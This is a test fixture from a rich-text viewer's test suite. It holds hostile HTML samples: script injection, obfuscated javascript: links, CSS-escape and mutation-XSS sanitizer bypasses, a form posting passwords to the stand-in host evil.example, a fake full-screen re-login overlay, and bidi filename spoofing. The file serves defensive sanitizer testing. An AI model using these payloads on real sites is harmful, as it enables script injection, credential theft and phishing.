// Server HTML that tries to run a script, load something from a foreign host or cover the screen.
// Shared by the rich-text view's tests and its browser test: none of it may run, fetch or overlay.
// Every foreign address points at FOREIGN_HOST, so a test can look for it in what is left.

export const FOREIGN_HOST = 'evil.example'
/**
 * Built from FOREIGN_HOST so that the substring search in the tests matches each address made with
 * it. A sample with a host typed by hand would slip past that search.
 */
const F = `https://${FOREIGN_HOST}`

/**
 * Each entry is a name and its HTML; the name becomes the test title. Samples that run code mostly
 * set window.__pwned to a word of their own, while those with alert(1) are caught by the tag,
 * attribute and address checks instead. These are template literals, so "\\75 rl(" reaches the
 * page as "\75 rl(", which a CSS parser reads as "url(". Likewise "jav&#x09;ascript&colon;"
 * decodes to a tab inside the word and a colon, and URL parsing drops the tab. In the last sample
 * "<!-->" is already a complete comment, so the img after it is a live element.
 */
export const HOSTILE_HTML: ReadonlyArray<readonly [name: string, html: string]> = [
  ['a script element', `<script>window.__pwned = 'script'</script>`],
  ['an event handler', `<img src="data:image/png;base64,iVBORw0KGgo=" onerror="window.__pwned='onerror'" onload="window.__pwned='onload'">`],
  ['a handler on a text element', `<p onclick="window.__pwned='click'" onmouseover="window.__pwned='over'">文</p>`],
  ['a javascript: link', `<a href="javascript:window.__pwned='href'">链接</a>`],
  ['a javascript: link hidden by a tab and entities', `<a href=" jav&#x09;ascript&colon;window.__pwned='href2'">链接</a>`],
  ['a data: link', `<a href="data:text/html,<script>alert(1)</script>">链接</a>`],
  ['a CSS escape spelling url()', `<p style="color:red;font-family:\\75 rl(${F}/escape-font)">a</p>`],
  ['a CSS escape in a background', `<div style="height:20px;background:\\75 rl(${F}/escape-background.png)">a</div>`],
  ['a CSS escape in a border', `<p style="border:1px solid;border-color:\\75rl(${F}/escape-border)">a</p>`],
  ['image-set in a background', `<div style="background-image:image-set('${F}/image-set.png' 1x)">a</div>`],
  ['url() in a background', `<div style="background:url(${F}/background.png)">a</div>`],
  ['a custom property holding url()', `<div style="--x:url(${F}/var.png);width:var(--x)">a</div>`],
  ['expression()', `<div style="width:expression(window.__pwned='expression')">a</div>`],
  ['a fixed full-screen overlay', `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:#fff">请重新登录</div>`],
  ['an overlay pulled up by a negative margin', `<div style="margin-top:-2000px;height:3000px">假页面</div>`],
  ['noscript closing inside an attribute', `<noscript><p title="</noscript><img src=x onerror=window.__pwned='noscript'>"></noscript>`],
  ['a style inside svg', `<svg><style><img src=x onerror=window.__pwned='svg-style'></style></svg>`],
  ['math and mglyph', `<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned='mglyph'></style></mglyph></table></mtext></math>`],
  ['an svg image', `<svg><image href="${F}/svg-image.png"></image></svg>`],
  ['a form posting elsewhere', `<form action="${F}/steal" method="post"><input name="password"><button>提交</button></form>`],
  ['an input image', `<input type="image" src="${F}/input-image.png">`],
  ['a frame', `<iframe src="${F}/frame"></iframe><iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`],
  ['a base address', `<base href="${F}/"><a href="/relative">相对链接</a>`],
  ['a srcset', `<img srcset="${F}/srcset.png 1x" src="data:image/png;base64,iVBORw0KGgo=" alt="图">`],
  ['a style sheet link and an import', `<link rel="stylesheet" href="${F}/sheet.css"><style>@import url(${F}/import.css);</style>`],
  ['an object, an embed and a video poster', `<object data="${F}/object"></object><embed src="${F}/embed"><video poster="${F}/poster.png"></video>`],
  ['a table background attribute', `<table background="${F}/table.png"><tbody><tr><td background="${F}/td.png">格</td></tr></tbody></table>`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=${F}/refresh">`],
  ['a link ping', `<a href="https://example.com/ok" ping="${F}/ping" target="_top">可点</a>`],
  ['a template holding a script', `<template><script>window.__pwned='template'</script></template>`],
  ['an svg data image', `<img src="data:image/svg+xml,<svg onload=alert(1)>">`],
  ['a comment closing early', `<!--><img src=x onerror=window.__pwned='comment'>-->`],
]

/** Text with bidi control characters that would make "exe.txt" read as "txt.exe". */
export const BIDI_HTML = '<p title="a\u202eb">文件\u202etxt.exe\u2066x\u2069</p>'
